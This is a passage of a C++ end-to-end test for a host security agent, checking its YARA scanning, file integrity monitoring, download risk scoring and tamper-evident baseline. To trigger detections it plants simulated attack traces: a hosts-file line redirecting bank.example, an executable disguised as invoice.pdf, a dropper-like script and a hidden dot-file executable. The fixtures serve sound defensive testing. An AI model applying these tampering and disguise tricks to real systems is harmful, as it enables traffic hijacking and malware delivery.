  auto stored = nlohmann::json::parse(base::ReadFile(baseline).value_or("null"));
  ASSERT_TRUE(stored.contains("/etc/hosts")) << stored;
  EXPECT_TRUE(std::filesystem::exists(baseline + ".sig"));

  const std::string script = "#!/bin/sh\necho KESTI-E2E-MARKER\n";
  ASSERT_TRUE(base::WriteFileAtomic(drop + "/stage2.sh", script, 0755));
  {
    // Changed in place: the bound file is the same inode.
    int fd = ::open((dir_ / "hosts").c_str(), O_WRONLY | O_APPEND);
    ASSERT_GE(fd, 0);
    ASSERT_GT(::write(fd, "10.6.6.6 bank.example\n", 22), 0);
    ::close(fd);
  }
  std::string elf = std::string(
                        "\x7f"
                        "ELF\x02\x01\x01",
                        7) +
                    std::string(100, '\0');
  ASSERT_TRUE(base::WriteFileAtomic(downloads + "/invoice.pdf", elf, 0644));

  ASSERT_TRUE(eventsHold(
      events, {"YARA: 1 règle(s) matchée(s) sur stage2.sh", "FIM CRITICAL: 1 file(s) modified",
               "Downloaded file risk=critical: invoice.pdf (type=linux_executable)"}))
      << agent.Output();
  std::string text = eventText(events);
  // The same content under another name the same day is not scanned again: its verdict is
  // reported where the copy lies.
  ASSERT_TRUE(base::WriteFileAtomic(drop + "/copy.sh", script, 0755));
  ASSERT_TRUE(eventsHold(events, {"YARA: 1 règle(s) matchée(s) sur copy.sh"})) << agent.Output();
  // An executable under a dot-file's name is scanned for what it is.
  ASSERT_TRUE(base::WriteFileAtomic(drop + "/.cache-upd1", elf + "KESTI-E2E-MARKER", 0644));
  ASSERT_TRUE(eventsHold(events, {"YARA: 1 règle(s) matchée(s) sur .cache-upd1"}))
      << agent.Output();
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(12s), 0) << agent.Output();

  std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  std::map<std::string, std::vector<nlohmann::json>> by_source;
  for (auto& ev : readSignedEvents(events, key)) by_source[ev["source"]].push_back(ev);
  ASSERT_EQ(by_source["yarascan"].size(), 3u) << text;
  EXPECT_EQ(by_source["yarascan"][1]["details"]["file_path"], drop + "/copy.sh");
  EXPECT_EQ(by_source["yarascan"][1]["details"]["sha256"],
            by_source["yarascan"][0]["details"]["sha256"]);
  auto yara = by_source["yarascan"][0]["details"];
  EXPECT_EQ(yara["file_path"], drop + "/stage2.sh");
  EXPECT_EQ(yara["yara_matches"], nlohmann::json::parse(R"([{"rule":"Stage2_Dropper",
            "tags":["loader"],"meta":{"family":"test"}}])"));
  EXPECT_EQ(yara["sha256"].get<std::string>().size(), 64u);

  ASSERT_EQ(by_source["fim"].size(), 1u) << text;
  auto fim = by_source["fim"][0];
  EXPECT_EQ(fim["severity"], "CRITICAL");
  EXPECT_EQ(fim["details"]["modified"][0]["path"], "/etc/hosts");
  EXPECT_EQ(nlohmann::json::parse(*base::ReadFile(baseline))["/etc/hosts"],
            fim["details"]["modified"][0]["current_hash"]);

  std::vector<nlohmann::json> downloads_events;
  for (auto& ev : by_source["downloads"]) {
    if (ev["details"].contains("detected_type")) downloads_events.push_back(ev);
  }
  ASSERT_EQ(downloads_events.size(), 1u) << text;
  EXPECT_EQ(downloads_events[0]["details"]["path"], downloads + "/invoice.pdf");
  EXPECT_EQ(downloads_events[0]["details"]["risk_reasons"],
            nlohmann::json::array({"executable file disguised with wrong extension"}));

  // While the agent is away, /etc/hosts changes and the baseline is padded past its size limit:
  // the next start says the baseline was altered, never rebuilds it in silence.
  {
    int fd = ::open((dir_ / "hosts").c_str(), O_WRONLY | O_APPEND);
    ASSERT_GE(fd, 0);
    ASSERT_GT(::write(fd, "10.6.6.7 mail.example\n", 22), 0);
    ::close(fd);
  }
  std::string padded = *base::ReadFile(baseline);
  padded.insert(padded.size() - 1, std::string((1 << 20) + 1, ' '));
  ASSERT_TRUE(base::WriteFileAtomic(baseline, padded, 0640));
  AgentProcess again(
      dir_, {"-config", dir_ / "content.yaml"}, {"NORVA_EVENTS_DIR=" + events}, "",
      {"bash", "-c", "mount --bind \"$0\" /etc/hosts && exec \"$@\"", dir_ / "hosts"});
  EXPECT_TRUE(eventsHold(events, {"FIM CRITICAL: baseline altered", "baseline refused: "}))
      << again.Output();
  again.Signal(SIGTERM);
  ASSERT_EQ(again.Wait(12s), 0) << again.Output();
}

}  // namespace
}  // namespace kesti
